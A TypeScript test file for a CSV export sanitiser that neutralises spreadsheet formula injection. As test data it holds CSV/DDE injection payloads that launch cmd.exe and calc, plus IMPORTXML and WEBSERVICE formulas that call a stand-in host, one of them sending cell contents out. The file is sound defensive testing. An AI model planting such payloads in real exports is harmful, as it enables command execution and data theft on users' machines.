import { describe, expect, it } from 'vitest';
import { neutraliseCell, toCsv } from './csvExport.ts';

describe('neutraliseCell', () => {
  it.each([
    ['=HYPERLINK("http://x","click")', `'=HYPERLINK("http://x","click")`],
    ['-2+3', `'-2+3`],
    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
    ['\t=1', `'\t'=1`],
    ['\rx', `'\rx`],
    ['   =1+1', `   '=1+1`],
    ['\n=1+1', `\n'=1+1`],
    ['+1', `'+1`],
    ['-1', `'-1`],
    ['+6598251386', `'+6598251386`],
    ['+65-9825-1386', `'+65-9825-1386`],
    ['- HYPERLINK("http://x")', `'- HYPERLINK("http://x")`],
    ['-A1 B2', `'-A1 B2`],
    ['\uFF1D1+1', `'\uFF1D1+1`],
    ['\uFF0D1', `'\uFF0D1`],
    ['6591234567', '6591234567'],
    ['Mei Tan', 'Mei Tan'],
    ['3-bed flat, call 9123-4567', '3-bed flat, call 9123-4567'],
    ['mei@example.com', 'mei@example.com'],
    ['', ''],
    // A sign before words only is a list item or a phone: no formula can compute with it.
    ['+65 9123 4567', '+65 9123 4567'],
    ['- Corner unit', '- Corner unit'],
    ['+2 car park lots; -5% for quick buyer', '+2 car park lots; -5% for quick buyer'],
    ['Call 9123 4567, +65 8123 4567', 'Call 9123 4567, +65 8123 4567'],
    ['Features:\n- Corner unit\n- High floor', 'Features:\n- Corner unit\n- High floor'],
    // After a separator of any locale, a line break or a quote, as at the start.
    ['Nice;=1+1;x', "Nice;'=1+1;x"],
    ['a;-1', "a;'-1"],
    ['say "@home"', `say "'@home"`],
    ['a,\t=1', "a,'\t'=1"],
    ['a;\rb', "a;'\rb"],
    ['=a;+b', "'=a;'+b"],
    ['a|=1', "a|'=1"],
    ['a\n=1+1', "a\n'=1+1"],
    ['a\r\n@x', "a\r\n'@x"],
    ['x; -2+3', "x; '-2+3"],
    ['3-bed, 2-bath; 1-car', '3-bed, 2-bath; 1-car'],
    ['a - b, c @ d', 'a - b, c @ d'],
  ])('%j → %j', (value, cell) => {
    expect(neutraliseCell(value)).toBe(cell);
  });
});

/** A strict reader of RFC 4180 text with CRLF rows, to check what a spreadsheet gets back. */
function readCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!;
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') (cell += '"'), i++;
      else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"' && cell === '') quoted = true;
    else if (c === ',') row.push(cell), (cell = '');
    else if (c === '\r' && text[i + 1] === '\n') row.push(cell), rows.push(row), (row = []), (cell = ''), i++;
    else if (c === '\r' || c === '\n' || c === '"') throw new Error(`bare ${JSON.stringify(c)} at ${i}`);
    else cell += c;
  }
  if (cell !== '' || row.length > 0) throw new Error('last row without CRLF');
  return rows;
}

describe('toCsv', () => {
  it('writes a byte order mark, CRLF rows and every data cell in quotes, every cell made safe', () => {
    const csv = toCsv(
      ['Name', 'Phone', 'Ad text'],
      [
        ['Tan, Mei', '+65 9123 4567', 'Sunny "corner" flat\r\nNear MRT'],
        ['Rivière\u202E', '=cmd|calc', ''],
      ],
    );
    expect(csv).toBe(
      '\uFEFF"Name","Phone","Ad text"\r\n' +
        '"Tan, Mei","+65 9123 4567","Sunny ""corner"" flat\r\nNear MRT"\r\n' +
        '"Rivière⟦U+202E⟧","\'=cmd|calc",""\r\n',
    );
  });

  it('reads back as the same cells through a CSV parser', () => {
    const rows = [['a\nb', 'x,"y"', ' padded '], ['é', '', '1']];
    const csv = toCsv(['h1', 'h2', 'h3'], rows);
    expect(csv.startsWith('\uFEFF')).toBe(true);
    expect(readCsv(csv.slice(1))).toEqual([['h1', 'h2', 'h3'], ...rows]);
  });
});

/**
 * The cells a spreadsheet may see in `text` when its list separator is `separator`: by RFC 4180
 * with that separator, and by a careless reader that splits at every separator, quote and line
 * break whatever the quoting.
 */
function cellsSeenWith(text: string, separator: string): string[] {
  const strict: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!;
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') (cell += '"'), i++;
      else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"' && cell === '') quoted = true;
    else if (c === separator || (c === '\r' && text[i + 1] === '\n')) strict.push(cell), (cell = ''), (i += c === '\r' ? 1 : 0);
    else cell += c;
  }
  strict.push(cell);
  const careless = text.split(/\r\n|[\r\n"]/).flatMap((piece) => piece.split(separator));
  return [...strict, ...careless];
}

/** Every piece of a cell a program may take as a cell of its own: split at each separator and line break. */
const segmentsOf = (cell: string) => cell.split(/[,;\t|\r\n"]/);

/** A piece that a spreadsheet would start as a formula: a formula sign first, after any blanks (some programs trim), or a tab or carriage return. */
const formulaLike = (piece: string) => /^(?:[\t\r]|\s*[=+\-@\uFF1D\uFF0B\uFF0D\uFF20])/u.test(piece);

describe('the file in every locale', () => {
  // What an advertiser may type to make a spreadsheet run something, or compute in place of the text.
  const formulas = [
    '=1+1', '+1', '-1', '@SUM(A1)', '=HYPERLINK("http://x","y")', 'a\n=1+1', 'a;=1+1', 'a\t=1',
    "=cmd|' /C calc'!A0", "+cmd|' /C calc'!A0", "-cmd|' /C calc'!A0", "@cmd|' /C calc'!A0", '=DDE("cmd";"/C calc";"!A0")',
    "=MSEXCEL|'\\..\\..\\Windows\\System32\\cmd.exe /c calc'!''", '\uFF1D1+1', '\uFF0B1', '\uFF0D1', '\uFF20SUM(A1)',
    '   =1+1', '\u00A0=1+1', '\u3000=1', '\t=1', '\r=1', 'a\r\n=1+1', 'a,=1+1', 'a|=1', 'a; +1', 'x, -2+3',
    'a"=1', '=1+1;=2+2', '-2+3', '+-1', '- HYPERLINK("http://x")', '=IMPORTXML(CONCAT("http://x/?", A1), "//a")',
    '=WEBSERVICE("http://x")', 'ok\n\n  @x',
  ];
  const ordinary = ['+65 9825 1386', '- Corner unit', '+2 car park lots; -5% for quick buyer', '3-bed, 2-bath', 'mei@example.com', 'a - b'];
  const csv = toCsv(['Name', 'Ad text'], formulas.map((value, n) => [`row ${n}`, value]));

  it('covers 36 formula values', () => {
    expect(formulas).toHaveLength(36);
  });

  it.each([',', ';', '\t', '|'])('holds no cell or piece of one a spreadsheet would run, with %j as the list separator', (separator) => {
    const cells = cellsSeenWith(csv.slice(1), separator);
    expect(cells.length).toBeGreaterThan(formulas.length);
    const pieces = cells.flatMap(segmentsOf);
    expect(cells.filter(formulaLike)).toEqual([]);
    expect(pieces.filter(formulaLike)).toEqual([]);
  });

  it('reads back, in the comma locale, as the cells written with only apostrophes added, ordinary text untouched', () => {
    const rows = readCsv(csv.slice(1)).slice(1).map((row) => row[1]!);
    const visible = (value: string) => value.replace(/\r(?!\n)/g, '\u27E6U+000D\u27E7');
    expect(rows.map((cell) => cell.replaceAll("'", ''))).toEqual(formulas.map((value) => visible(value).replaceAll("'", '')));
    const plain = toCsv(['Ad text'], ordinary.map((value) => [value]));
    expect(readCsv(plain.slice(1)).slice(1).map((row) => row[0])).toEqual(ordinary);
  });
});
